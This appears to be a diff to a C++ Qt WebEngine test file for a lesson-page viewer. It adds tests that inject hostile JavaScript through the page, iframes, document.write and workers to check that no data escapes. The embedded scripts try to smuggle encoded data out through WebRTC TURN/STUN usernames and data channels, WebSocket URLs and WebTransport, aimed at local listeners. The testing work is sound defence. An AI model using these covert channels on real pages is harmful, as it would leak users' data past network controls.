@@ -1,5 +1,7 @@
 #include "platform/lesson_page_view.h"
 
+#include "platform/service_site.h"
+
 #include "platform/testing/event_wait.h"
 #include "platform/testing/lesson_page_input.h"
 #include "platform/testing/local_http_server.h"
@@ -7,12 +9,15 @@
 
 #include <QDir>
 #include <QFile>
+#include <QTcpServer>
 #include <QTemporaryDir>
 #include <QTest>
 #include <QUdpSocket>
 #include <QWebEnginePage>
 #include <QWebEngineView>
+#include <algorithm>
 #include <gtest/gtest.h>
+#include <memory>
 
 namespace {
 
@@ -59,6 +64,7 @@ class LessonPageViewTest : public testing::Test {
             reply.set_content("<p id=\"far\">far</p>", "text/html");
         });
         server_.start();
+        platform::set_service_site(QUrl(server()));
         root_ = folder_.path() + '/';
         lesson_ = root_ + "lesson/";
         write(lesson_ + "main.html", QByteArray(lesson_page).replace("%SERVER%", server()));
@@ -342,45 +348,162 @@ socket.onerror = function () {
   note('socket failed');
   fetch('%SERVER%/fetch?secret').then(function () { note('fetched'); },
                                       function () { note('fetch failed'); })
-    .then(function () {
-      note(typeof RTCPeerConnection);
-      note('done');
-    });
+    .then(function () { note('done'); });
 };
 </script></body></html>)")
                                      .replace("%SERVER%", server())
                                      .replace("%ADDRESS%", address));
     ASSERT_TRUE(load(lesson_ + "send.html"));
     ASSERT_TRUE(finished());
-    EXPECT_EQ(result(), "socket failed\nfetch failed\nundefined\ndone\n");
+    EXPECT_EQ(result(), "socket failed\nfetch failed\ndone\n");
     EXPECT_TRUE(server_.requests().empty());
 }
 
-// Peer connections are gone from the page; one taken from a fresh frame
-// sends no packet to the servers it names. A peer connection gives no sign
-// of having given up, so the server is watched for a while: without the
-// engine's switch the first packets arrive well within it.
-TEST_F(HostilePage, PeerConnectionsSendNoPackets) {
-    QUdpSocket stun;
-    ASSERT_TRUE(stun.bind(QHostAddress::LocalHost));
-    write(lesson_ + "peer.html",
-          QByteArray(R"(<!DOCTYPE html><html><body><pre id="result"></pre><script>
-var frame = document.createElement('iframe');
-document.body.appendChild(frame);
+// Listeners for what a page might send: TCP and UDP on 127.0.0.2, which
+// stands for another machine, and on 127.0.0.1, another program of this one.
+class Listeners {
+  public:
+    bool listen() {
+        return tcp_far_.listen(QHostAddress("127.0.0.2")) &&
+               tcp_near_.listen(QHostAddress::LocalHost) &&
+               udp_far_.bind(QHostAddress("127.0.0.2")) && udp_near_.bind(QHostAddress::LocalHost);
+    }
+
+    // The ports as the attack scripts take them.
+    QByteArray ports() const {
+        return QStringLiteral("{tcp2: %1, tcp1: %2, udp2: %3, udp1: %4}")
+            .arg(tcp_far_.serverPort())
+            .arg(tcp_near_.serverPort())
+            .arg(udp_far_.localPort())
+            .arg(udp_near_.localPort())
+            .toLatin1();
+    }
+
+    // What was reached; empty for nothing.
+    QStringList reached() const {
+        QStringList reached;
+        if (tcp_far_.hasPendingConnections())
+            reached << "TCP on 127.0.0.2";
+        if (tcp_near_.hasPendingConnections())
+            reached << "TCP on 127.0.0.1";
+        if (udp_far_.hasPendingDatagrams())
+            reached << "UDP on 127.0.0.2";
+        if (udp_near_.hasPendingDatagrams())
+            reached << "UDP on 127.0.0.1";
+        return reached;
+    }
+
+  private:
+    QTcpServer tcp_far_;
+    QTcpServer tcp_near_;
+    QUdpSocket udp_far_;
+    QUdpSocket udp_near_;
+};
+
+// Runs `attack`, a function of the listeners' ports, from each route a page
+// has to the engine's network: the page itself, a fresh frame taken before
+// anything of the host runs in it, a frame rebuilt with document.write, a
+// dedicated and a shared worker.
+const char* const attack_page = R"(<!DOCTYPE html><html><body><pre id="result"></pre><script>
+var attack = %ATTACK%;
+var code = '(' + attack + ')';
+function frame() {
+  var made = document.createElement('iframe');
+  document.body.appendChild(made);
+  return made;
+}
+function script(ports) {
+  return URL.createObjectURL(new Blob([code + '(' + JSON.stringify(ports) + ');'],
+                                      {type: 'text/javascript'}));
+}
+var routes = {
+  'page': function (ports) { attack(ports); },
+  'fresh frame': function (ports) { frame().contentWindow.eval(code)(ports); },
+  'rebuilt frame': function (ports) {
+    var page = frame().contentDocument;
+    page.open();
+    page.write('<script>' + code + '(' + JSON.stringify(ports) + ')<\/script>');
+    page.close();
+  },
+  'dedicated worker': function (ports) { new Worker(script(ports)); },
+  'shared worker': function (ports) { new SharedWorker(script(ports)); }
+};
 var out = document.getElementById('result');
-out.textContent = typeof RTCPeerConnection + ' ';
-var peer = new frame.contentWindow.RTCPeerConnection({iceServers: [
-  {urls: 'stun:127.0.0.1:%STUN%'},
-  {urls: 'turn:127.0.0.1:%STUN%', username: 'u', credential: 'c'}]});
-peer.createDataChannel('secret');
-peer.createOffer().then(function (offer) { return peer.setLocalDescription(offer); })
-  .then(function () { out.textContent += 'done'; });
-</script></body></html>)")
-              .replace("%STUN%", QByteArray::number(stun.localPort())));
-    ASSERT_TRUE(load(lesson_ + "peer.html"));
-    ASSERT_TRUE(finished());
-    EXPECT_EQ(result(), "undefined done");
-    EXPECT_FALSE(testing_support::wait_for([&] { return stun.hasPendingDatagrams(); }, 2000));
+[%ROWS%].forEach(function (row) {
+  try { routes[row.route](row.ports); out.textContent += row.route + ' sent\n'; }
+  catch (e) { out.textContent += row.route + ' ' + e + '\n'; }
+});
+out.textContent += 'done';
+</script></body></html>)";
+
+class NetworkAttack : public HostilePage {
+  protected:
+    // Loads the attack page and watches every listener for a while: a
+    // connection that gives up gives the page no sign of it, and without
+    // the engine's gate the first bytes arrive well within the time.
+    void expect_nothing_sent(const char* attack) {
+        const char* const routes[] = {"page", "fresh frame", "rebuilt frame", "dedicated worker",
+                                      "shared worker"};
+        std::vector<std::unique_ptr<Listeners>> listeners;
+        QByteArray rows;
+        QByteArray sent;
+        for (const char* route : routes) {
+            listeners.push_back(std::make_unique<Listeners>());
+            ASSERT_TRUE(listeners.back()->listen());
+            rows +=
+                QByteArray("{route: '") + route + "', ports: " + listeners.back()->ports() + "},";
+            sent += QByteArray(route) + " sent\n";
+        }
+        write(lesson_ + "attack.html",
+              QByteArray(attack_page).replace("%ATTACK%", attack).replace("%ROWS%", rows));
+        ASSERT_TRUE(load(lesson_ + "attack.html"));
+        ASSERT_TRUE(finished());
+        EXPECT_EQ(result(), sent + "done");
+        const auto reached = [&] {
+            return std::any_of(listeners.begin(), listeners.end(),
+                               [](const auto& each) { return !each->reached().isEmpty(); });
+        };
+        EXPECT_FALSE(testing_support::wait_for(reached, 2000));
+        for (size_t row = 0; row < listeners.size(); ++row)
+            EXPECT_EQ(listeners[row]->reached().join(", ").toStdString(), "") << routes[row];
+    }
+};
+
+// TURN over TCP carries the data in the user name; UDP is tried as well.
+TEST_F(NetworkAttack, PeerConnectionsReachNoServer) {
+    expect_nothing_sent(R"(function (ports) {
+  var Peer = self.RTCPeerConnection || self.webkitRTCPeerConnection;
+  if (!Peer) return;
+  var data = btoa('the learner recording');
+  var peer = new Peer({iceServers: [
+    {urls: ['turn:127.0.0.2:' + ports.tcp2 + '?transport=tcp',
+            'turn:127.0.0.1:' + ports.tcp1 + '?transport=tcp'], username: data, credential: 'c'},
+    {urls: ['turn:127.0.0.2:' + ports.udp2, 'turn:127.0.0.1:' + ports.udp1],
+     username: data, credential: 'c'},
+    {urls: ['stun:127.0.0.2:' + ports.udp2, 'stun:127.0.0.1:' + ports.udp1]}]});
+  peer.createDataChannel(data);
+  peer.createOffer().then(function (offer) { return peer.setLocalDescription(offer); });
+  self.peers = (self.peers || []).concat([peer]);
+})");
+}
+
+TEST_F(NetworkAttack, WebSocketsReachNoServer) {
+    expect_nothing_sent(R"(function (ports) {
+  ['127.0.0.2:' + ports.tcp2, '127.0.0.1:' + ports.tcp1].forEach(function (host) {
+    new WebSocket('ws://' + host + '/?d=' + btoa('the lesson version'));
+  });
+})");
+}
+
+// Over QUIC, whose handshake names the server in the clear.
+TEST_F(NetworkAttack, WebTransportReachesNoServer) {
+    expect_nothing_sent(R"(function (ports) {
+  if (typeof WebTransport === 'undefined') return;
+  ['127.0.0.2:' + ports.udp2, '127.0.0.1:' + ports.udp1].forEach(function (host) {
+    new WebTransport('https://' + host + '/' + btoa('the lesson version')).ready
+      .catch(function () {});
+  });
+})");
 }
 
 TEST_F(HostilePage, OnlyALinkTheLearnerClicksReachesTheDesktop) {
